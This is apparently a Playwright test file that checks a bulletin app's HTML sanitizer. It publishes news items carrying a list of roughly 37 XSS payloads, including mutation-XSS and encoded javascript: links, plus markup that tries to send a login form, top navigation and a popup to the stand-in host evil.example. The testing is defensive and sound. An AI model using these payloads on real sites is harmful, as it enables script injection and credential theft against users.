/*
 * Publishes bulletins whose titles and content carry markup that tries to run script, leave the
 * app or cover it, and checks in a real browser that it has no effect. Script payloads report
 * through a flag on the top window or a dialog, and one shared check reads both, along with the
 * page's address and the markup left in it. A first test runs raw markup to prove that these
 * signals work. The last group needs no script in the app itself: it answers requests to outside
 * hosts locally and records those to the foreign one. Each test starts with a reset server and a
 * signed-in page.
 */
import { expect, test, type APIRequestContext, type Locator, type Page } from '@playwright/test';

import { overlays, requestsSoFar, signIn } from './support/app';
import {
  KINDS,
  cards,
  openBulletins,
  overlay,
  overlaySettled,
  publish,
  type Bulletin,
} from './support/bulletins';
import { E2E_USER, resetServer } from './support/server';

/**
 * Known ways to run script from markup. `JS` stands for the code a payload would run: it sets the
 * flag `kvPwned` on the app's window to the payload's number. Links and buttons that would run it
 * when tapped say "klik".
 */
const PAYLOADS: [string, string][] = [
  ['img onerror', '<img src=x onerror=JS>'],
  ['img onerror, mixed case', '<IMG SRC=x oNeRrOr=JS>'],
  ['img onerror, encoded handler', '<img src="x" onerror="&#74;&#83;">'],
  ['svg onload', '<svg onload=JS></svg>'],
  ['script inside svg', '<svg><script>JS</script></svg>'],
  ['body onload', '<body onload=JS>'],
  ['details ontoggle', '<details open ontoggle=JS><summary>s</summary></details>'],
  ['video onerror', '<video src=x onerror=JS></video>'],
  ['video source onerror', '<video><source src=x onerror=JS></video>'],
  ['input autofocus onfocus', '<input autofocus onfocus=JS>'],
  ['script', '<script>JS</script>'],
  ['script, mixed case', '<ScRiPt>JS</sCrIpT>'],
  ['javascript: link', '<a href="javascript:JS">klik</a>'],
  ['javascript: link, blanks and case', '<a href="  JaVaScRiPt:JS">klik</a>'],
  ['javascript: link, tab inside', '<a href="java&#x09;script:JS">klik</a>'],
  [
    'javascript: link, entity-encoded',
    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;JS">klik</a>',
  ],
  ['data: link', '<a href="data:text/html,<script>alert(1)</script>">klik</a>'],
  ['iframe javascript: src', '<iframe src="javascript:JS"></iframe>'],
  ['iframe javascript: src, mixed case', '<iframe src=" jAvAsCrIpT:JS"></iframe>'],
  ['iframe data: src', '<iframe src="data:text/html,<script>parent.JS</script>"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.JS</script>"></iframe>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:JS">'],
  ['object', '<object data="javascript:JS"></object>'],
  ['embed', '<embed src="javascript:JS">'],
  ['base href', '<base href="javascript:JS//">'],
  ['form action', '<form action="javascript:JS"><input type=submit value=klik></form>'],
  ['button formaction', '<form><button formaction="javascript:JS">klik</button></form>'],
  [
    'svg use',
    `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='JS'/></svg>#x"></use></svg>`,
  ],
  ['svg animate onbegin', '<svg><animate onbegin=JS attributeName=x dur=1s></animate></svg>'],
  [
    'svg animate href',
    '<svg><a><animate attributeName=href values=javascript:JS /><text x=20 y=20>klik</text></a></svg>',
  ],
  ['svg set', '<svg><set attributeName=onmouseover to=JS /></svg>'],
  ['marquee onstart', '<marquee onstart=JS>m</marquee>'],
  ['mutation: noscript', '<noscript><p title="</noscript><img src=x onerror=JS>"></p></noscript>'],
  ['mutation: xmp', '<xmp><p title="</xmp><img src=x onerror=JS>">'],
  [
    'mutation: math and style',
    '<math><mtext><table><mglyph><style><img src=x onerror=JS></style></mglyph></table></mtext></math>',
  ],
  [
    'mutation: nested forms',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=JS></style></mglyph></form></mtext></math></form>',
  ],
  ['template', '<template><img src=x onerror=JS></template><img src=x onerror=JS>'],
];

/** Each payload as title and inside a content between harmless markup that must still show. */
const corpus: Bulletin[] = PAYLOADS.map(([, payload], index) => {
  // Numbering starts at 1, which leaves 0 to the raw probe in the first test.
  const n = index + 1;
  // The first payload becomes "<img src=x onerror=top.kvPwned=1>". Writing to top rather than
  // window makes the flag land on the app's window even when the code runs inside a frame.
  const run = payload.replaceAll('JS', `top.kvPwned=${n}`);
  return {
    title: `${n} ${run}`,
    date_published: '2026-12-01',
    image: 'news-1.jpg',
    content: `<p class="voor">Voor ${n}</p>${run}<p><strong>Na ${n}</strong></p>`,
  };
});

/**
 * The dialogs array is the caller's live list, so its listener must be attached before the content
 * is shown. Nothing is cleared here, so a payload that runs late is still caught by the next call.
 */
async function nothingRan(page: Page, dialogs: string[]): Promise<void> {
  // Every picture has loaded or failed (an error handler would have been queued by then), or
  // waits, lazily, on a slide out of view; and two frames have been drawn.
  await page.waitForFunction(() =>
    [...document.querySelectorAll('img')].every((img) => {
      const box = img.getBoundingClientRect();
      // On a screen 1280 wide, a slide starting at 1280 is away and its lazy image may stay
      // unloaded; one starting at 1279 must have loaded or failed.
      const away = box.left >= innerWidth || box.right <= 0 || box.top >= innerHeight;
      return img.complete || (img.loading === 'lazy' && away);
    }),
  );
  await page.evaluate(
    () => new Promise((resolve) => requestAnimationFrame(() => requestAnimationFrame(resolve))),
  );
  // On failure the value found is the number of the payload that ran.
  expect(await page.evaluate(() => (window as { kvPwned?: unknown }).kvPwned)).toBeUndefined();
  expect(dialogs).toEqual([]);
  // The app routes behind the hash, so any other address means the page was taken elsewhere.
  expect(page.url()).toMatch(/^http:\/\/127\.0\.0\.1:\d+\/#\//);
  // Nothing in the page still carries a handler or a script address that a tap could start.
  const armed = await page.evaluate(() =>
    [...document.querySelectorAll('kv-bulletin-carousel *, kv-bulletin-detail *')].flatMap((el) =>
      [...el.attributes]
        .filter(
          (a) =>
            /^on/i.test(a.name) ||
            a.name === 'srcdoc' ||
            /^\s*(javascript|data:text|vbscript)/i.test(a.value.replace(/[\s\p{Cc}]/gu, '')),
        )
        .map((a) => `${el.tagName} ${a.name}=${a.value}`),
    ),
  );
  // White space and control characters are stripped before the match because browsers drop tabs
  // and line breaks from an address: "java", a tab and "script:" still make a javascript: link.
  // Each hit reads as tag, attribute and value, so a failure shows what was left.
  expect(armed).toEqual([]);
  // These elements can act without a handler or script address, so their mere presence inside a
  // bulletin counts as a failure.
  const bulletins = ':is(kv-bulletin-carousel, kv-bulletin-detail)';
  expect(
    await page.locator(`${bulletins} :is(base, meta, object, embed, script, link)`).count(),
  ).toBe(0);
}

// The stand-in server's pages carry a Content-Security-Policy that forbids inline script; a native
// shell loads the app without it. The app's own cleaning must hold on its own, so it is tested
// with the policy switched off (the first test shows that a payload then does run).
test.use({ bypassCSP: true });

test.beforeEach(async ({ request, page }) => {
  await resetServer(request);
  await signIn(page, E2E_USER);
});

// Without this control, the tests below would also pass if the flag or the dialog listener never
// worked.
test('the flag and the dialog do show when markup like this is run raw', async ({ page }) => {
  const dialogs: string[] = [];
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    // Once a listener is attached, Playwright leaves the dialog to it, and an open dialog blocks
    // the page until it is dismissed.
    void dialog.dismiss();
  });
  await page.evaluate(() => {
    const probe = document.createElement('div');
    // Script elements set through innerHTML do not run, but an image's error handler does, so the
    // probe uses that.
    probe.innerHTML = '<img src=x onerror="top.kvPwned=0;alert(0)">';
    document.body.append(probe);
  });
  // The image fails some time after it is inserted, hence the poll. The handler sets the flag
  // before its alert, and the alert holds up the page until dismissed, so once 0 can be read the
  // message has been recorded.
  await expect.poll(() => page.evaluate(() => (window as { kvPwned?: unknown }).kvPwned)).toBe(0);
  expect(dialogs).toEqual(['0']);
});

for (const kind of ['news', 'events'] as const) {
  test(`no payload runs from ${kind} titles or content, on the carousel or in the overlay; the markup around them shows`, async ({
    page,
    request,
  }) => {
    // Every payload gets its own overlay opened, checked and closed within this one test, which
    // takes far longer than a usual test.
    test.setTimeout(120_000);
    // Guards against a list that has shrunk: the loop below would pass with nothing in it.
    expect(PAYLOADS.length).toBeGreaterThanOrEqual(20);
    const dialogs: string[] = [];
    page.on('dialog', (dialog) => {
      dialogs.push(dialog.message());
      void dialog.dismiss();
    });
    await publish(request, kind, corpus);
    const screen = await openBulletins(page, kind);
    await expect(cards(screen)).toHaveCount(corpus.length);
    // Checks the carousel on its own, before any overlay has drawn the same content again.
    await nothingRan(page, dialogs);

    for (const [index, item] of corpus.entries()) {
      const n = index + 1;
      // Position stands for identity here: the card at index 0 must hold payload 1. This relies on
      // the cards keeping the published order although all share one date.
      const onCard = cards(screen).nth(index);
      // The title shows as characters, the payload's markup included.
      await expect(onCard.getByRole('heading').first()).toHaveText(item.title);
      await expect(onCard.locator('.voor')).toHaveText(`Voor ${n}`);
      // This line comes after the payload, so it would be missing if an unclosed element, such as
      // the xmp one, had swallowed the rest of the content.
      await expect(onCard.locator('strong', { hasText: `Na ${n}` })).toHaveCount(1);

      await screen.getByRole('button', { name: 'BEKIJK ITEM' }).nth(index).click();
      const shown = overlay(page, kind);
      await expect(shown.getByRole('heading').first()).toHaveText(item.title);
      await expect(shown.locator('.voor')).toHaveText(`Voor ${n}`);
      await expect(shown.locator('strong', { hasText: `Na ${n}` })).toBeVisible();
      await overlaySettled(page);
      // all() takes the links present at that moment without waiting, which works because the
      // content around them has already been awaited. Payloads without such a link skip the loop.
      for (const link of await shown.locator('.content a', { hasText: 'klik' }).all()) {
        await link.click();
      }
      // Run after the taps and with the overlay still open, so that its elements are among those
      // searched.
      await nothingRan(page, dialogs);
      await shown.getByRole('button', { name: 'Terug naar overzicht' }).click();
      await expect(overlays(page)).toHaveCount(0);
    }
    await nothingRan(page, dialogs);
    // Ties the selector used elsewhere for this kind to the element that was really opened.
    expect(KINDS[kind].screen).toBe(await screen.evaluate((el) => el.tagName.toLowerCase()));
  });
}

test.describe('news that would take the app away without script', () => {
  /** Records every request to the foreign host, answering each with an empty page. */
  async function watchForeignHost(page: Page): Promise<string[]> {
    // The caller gets this same array, which keeps growing as requests come in. The route must be
    // in place before the content is shown, or early requests would go unrecorded.
    const asked: string[] = [];
    await page.route('https://evil.example/**', async (route) => {
      asked.push(route.request().url());
      await route.fulfill({ status: 200, contentType: 'text/html', body: '<p>buiten</p>' });
    });
    return asked;
  }

  async function showNews(page: Page, request: APIRequestContext, content: string) {
    await publish(request, 'news', [
      { title: 'Bericht', date_published: '2026-12-01', image: 'news-1.jpg', content },
    ]);
    const screen = await openBulletins(page, 'news');
    // With a single item published, callers can look things up on the screen without naming a
    // card.
    await expect(cards(screen)).toHaveCount(1);
    return screen;
  }

  test('a framed player that asks for the top page, a popup and a form gets none of them', async ({
    page,
    request,
  }) => {
    const asked = await watchForeignHost(page);
    // The player's page tries to take the app away, then reports what it got.
    await page.route('https://www.youtube.com/embed/**', (route) =>
      route.fulfill({
        status: 200,
        contentType: 'text/html',
        body:
          '<form id="f" action="https://evil.example/form" method="post"></form><script>' +
          'try { top.location.href = "https://evil.example/top"; } catch {}' +
          'const popup = window.open("https://evil.example/popup");' +
          'try { document.getElementById("f").submit(); } catch {}' +
          'parent.postMessage({ player: "ran", popup: popup !== null }, "*");</script>',
      }),
    );
    // The player reports only once, so the listener must be there before the frame loads. The
    // report is kept on the window, where the test can wait for it.
    await page.evaluate(() => {
      window.addEventListener('message', (event) =>
        Object.assign(window, { kvPlayer: event.data as unknown }),
      );
    });
    const screen = await showNews(
      page,
      request,
      '<iframe src="https://www.youtube.com/embed/x" sandbox="allow-scripts allow-top-navigation allow-popups allow-forms"></iframe>',
    );
    // The content asks for top navigation, popups and forms; none of these may survive. Scripts
    // stay allowed, so the player can still run and report.
    await expect(screen.locator('iframe')).toHaveAttribute(
      'sandbox',
      'allow-scripts allow-same-origin allow-presentation',
    );
    // An empty request list proves nothing until the player has run, so its report is awaited
    // first.
    await page.waitForFunction(() => 'kvPlayer' in window);
    // A popup the browser refuses makes window.open return null, which the player reports as
    // false.
    expect(await page.evaluate(() => (window as { kvPlayer?: unknown }).kvPlayer)).toEqual({
      player: 'ran',
      popup: false,
    });
    // Awaited before the list is read, so that a request only just made is not missed.
    await requestsSoFar(page);
    expect(asked).toEqual([]);
    expect(page.url()).toMatch(/^http:\/\/127\.0\.0\.1:\d+\/#\/news$/);
  });

  test('a frame of another host, a form, a style element and a clobbering id are not in the page', async ({
    page,
    request,
  }) => {
    const asked = await watchForeignHost(page);
    const screen = await showNews(
      page,
      request,
      '<iframe src="https://evil.example/full" style="position:fixed;inset:0;width:100vw;height:100vh"></iframe>' +
        '<form action="https://evil.example/login" method="post"><input name="username" aria-label="E-mail">' +
        '<input type="password" name="password" aria-label="Wachtwoord"><button>Inloggen</button></form>' +
        '<style>@import url(https://evil.example/x.css); * { color: red }</style>' +
        '<a href="https://kolvaart.nl/" ping="https://evil.example/ping">Kolvaart</a>' +
        '<p id="Capacitor">Brug</p>',
    );
    await expect(screen.getByText('Brug')).toBeVisible();
    // The button outlives the form around it, so it can be tapped, and the tap must not send
    // anything to the form's address.
    await screen.getByRole('button', { name: 'Inloggen' }).click();
    await requestsSoFar(page);
    expect(asked).toEqual([]);
    // Only the carousel is searched, as the app may have style elements of its own elsewhere. An
    // element with an id also becomes a property of the window, so a kept id "Capacitor" would
    // make the type "object" instead of "undefined".
    const left = await page.evaluate(() => ({
      frames: document.querySelectorAll('kv-bulletin-carousel iframe').length,
      forms: document.querySelectorAll('kv-bulletin-carousel form').length,
      styles: document.querySelectorAll('kv-bulletin-carousel style').length,
      pings: document.querySelectorAll('kv-bulletin-carousel [ping]').length,
      capacitor: typeof (window as { Capacitor?: unknown }).Capacitor,
    }));
    expect(left).toEqual({ frames: 0, forms: 0, styles: 0, pings: 0, capacitor: 'undefined' });
  });

  test('a fixed element that would cover the screen stays inside its content, on the card and in the overlay', async ({
    page,
    request,
  }) => {
    const screen = await showNews(
      page,
      request,
      '<p>Voor</p><div style="position:fixed;inset:0;z-index:2147483647;background:#c00">Gekaapt</div>',
    );
    await expect(screen.getByText('Gekaapt')).toBeAttached();
    /** What lies on top at the middle of a control: the control itself, or what covers it. */
    const onTop = (control: Locator) =>
      control.evaluate((el) => {
        // A control at x 100 and y 20, 40 wide and 20 high, is probed at 120, 30. contains() also
        // accepts the control itself and its children, so hitting the label inside a button counts
        // as hitting the button.
        const box = el.getBoundingClientRect();
        const top = document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2);
        return top !== null && el.contains(top);
      });
    const bar = screen.getByRole('navigation', { name: 'Hoofdmenu' });
    for (const name of ['NIEUWS', 'CONTACT', 'Mijn account']) {
      // The name is passed as the message, so a failure tells which button was covered.
      expect(await onTop(bar.getByRole('button', { name, exact: true })), name).toBe(true);
    }
    await screen.getByRole('button', { name: 'BEKIJK ITEM' }).click();
    // The probe uses the position at one instant, so the overlay must have stopped moving first.
    await overlaySettled(page);
    const shown = overlay(page, 'news');
    expect(await onTop(shown.getByRole('button', { name: 'Terug naar overzicht' }))).toBe(true);
  });
});
